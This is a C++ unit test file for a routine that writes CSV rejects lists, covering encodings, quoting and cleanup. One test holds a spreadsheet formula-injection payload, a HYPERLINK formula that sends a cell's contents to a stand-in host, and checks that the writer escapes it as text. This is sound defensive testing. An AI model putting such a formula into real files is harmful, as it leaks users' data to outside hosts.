#include "internals/report/rejects.h"

#include <gtest/gtest.h>

#include <filesystem>

#include "pkg/openfile/openfile.h"
#include "testing/subprocess.h"

namespace dosacor::report {
namespace {

namespace fs = std::filesystem;

class RejectsTest : public ::testing::Test {
 protected:
  std::string Path(const std::string& name) const { return dir_.path() + "/" + name; }
  testing::TempDir dir_;
};

TEST_F(RejectsTest, WritesEachWarnedLineAsTheFileHoldsIt) {
  // A latin1 file with a quoted ';' and quotes, a record on two lines and one without a line end;
  // a CR LF file in UTF-8.
  const std::string a =
      dir_.Write("a\xE9.csv", "h\nTons;\"Azul; \"\"C\xE9u\"\"\";abc\nok\n\"two\nlines\";x\nlast;y");
  const std::string b = dir_.Write("b.txt", "h\r\nGAL\xC3\x83O;1\r\nok\r\n");
  const openfile::File file_a = openfile::File::Open(a), file_b = openfile::File::Open(b);
  // What the names name after the load does not count: the lines come from the files loaded.
  fs::rename(dir_.Write("other", "h\nother\n"), a);
  std::vector<Rejected> rejected = {
      {b, file_b.fd(), 2, 1, "1366", "Incorrect decimal value: 'x' at row 1"},
      {a, file_a.fd(), 6, 1, "1265", "Data truncated at row 4"},
      {a, file_a.fd(), 2, 1, "1366", "first on line 2"},
      {a, file_a.fd(), 4, 2, "1265", "at row 3"},
      {a, file_a.fd(), 2, 1, "1265", "second on line 2"},
  };
  const std::string out = Path("r.csv");
  ASSERT_TRUE(WriteRejects(out, rejected).ok());
  const std::string name_a = "\"" + dir_.path() + "/a\xC3\xA9.csv\"";
  const std::string name_b = "\"" + b + "\"";
  EXPECT_EQ(
      "arquivo;linha;codigo;mensagem;conteudo\n" + name_b +
          ";2;1366;\"Incorrect decimal value: 'x' at row 1\";\"GAL\xC3\x83O;1\"\n" + name_a +
          ";2;1366;\"first on line 2\";\"Tons;\"\"Azul; \"\"\"\"C\xC3\xA9u\"\"\"\"\"\";abc\"\n" +
          name_a +
          ";2;1265;\"second on line 2\";\"Tons;\"\"Azul; \"\"\"\"C\xC3\xA9u\"\"\"\"\"\";abc\"\n" +
          name_a + ";4;1265;\"at row 3\";\"\"\"two\nlines\"\";x\"\n" + name_a +
          ";6;1265;\"Data truncated at row 4\";\"last;y\"\n",
      testing::FileContent(out));
}

// The attack: a supplier's line that a spreadsheet would run as a formula (a link that carries the
// row away) lands in the rejects file as text, and so does a file name made to look like one; a
// plain number stays a number.
TEST_F(RejectsTest, ALineASpreadsheetWouldRunIsWrittenAsText) {
  const std::string line = "=HYPERLINK(\"http://x/\"&A1;\"X\")";
  const openfile::File open = openfile::File::Open(dir_.Write("f.csv", "h\n" + line + "\n-1,5\n"));
  const std::string out = Path("r.csv");
  ASSERT_TRUE(WriteRejects(out, {{"=1+1.csv", open.fd(), 2, 1, "campos", "-a linha tem 2 campos"},
                                 {"=1+1.csv", open.fd(), 3, 1, "valor", "x"}})
                  .ok());
  EXPECT_EQ(
      "arquivo;linha;codigo;mensagem;conteudo\n"
      "\"'=1+1.csv\";2;campos;\"'-a linha tem 2 campos\";"
      "\"'=HYPERLINK(\"\"http://x/\"\"&A1;\"\"X\"\")\"\n"
      "\"'=1+1.csv\";3;valor;\"x\";\"-1,5\"\n",
      testing::FileContent(out));
}

TEST_F(RejectsTest, NothingToRejectRemovesAnOldListAndNothingElse) {
  const std::string out =
      dir_.Write("r.csv", "arquivo;linha;codigo;mensagem;conteudo\n\"f\";2;1;\"m\";\"l\"\n");
  ASSERT_TRUE(WriteRejects(out, {}).ok());
  EXPECT_FALSE(fs::exists(out));
  EXPECT_TRUE(WriteRejects(out, {}).ok());

  const std::string delivery = dir_.Write("f.csv", "arquivo;linha\n");
  fs::create_symlink(dir_.Write("list.csv", "arquivo;linha;codigo;mensagem;conteudo\n"), out);
  for (const std::string& kept : {delivery, out, dir_.path()}) {
    EXPECT_TRUE(WriteRejects(kept, {}).ok()) << kept;
    EXPECT_TRUE(fs::exists(fs::symlink_status(kept))) << kept;
  }
}

TEST_F(RejectsTest, AFileWithoutTheLineLeavesNoListAtAll) {
  const std::string file = dir_.Write("f.csv", "h\na\n");
  const openfile::File open = openfile::File::Open(file);
  const std::string out = dir_.Write("r.csv", "arquivo;linha;codigo;mensagem;conteudo\n");
  EXPECT_EQ(
      "o arquivo \"" + file + "\" não tem mais a linha 3",
      WriteRejects(out, {{file, open.fd(), 2, 1, "1", "a"}, {file, open.fd(), 3, 1, "1", "b"}})
          .message());
  EXPECT_EQ("read " + file + ": bad file descriptor",
            WriteRejects(out, {{file, -1, 2, 1, "1", "a"}}).message());
  EXPECT_EQ(std::vector<fs::path>{file},
            std::vector<fs::path>(fs::directory_iterator(dir_.path()), fs::directory_iterator()));
}

}  // namespace
}  // namespace dosacor::report
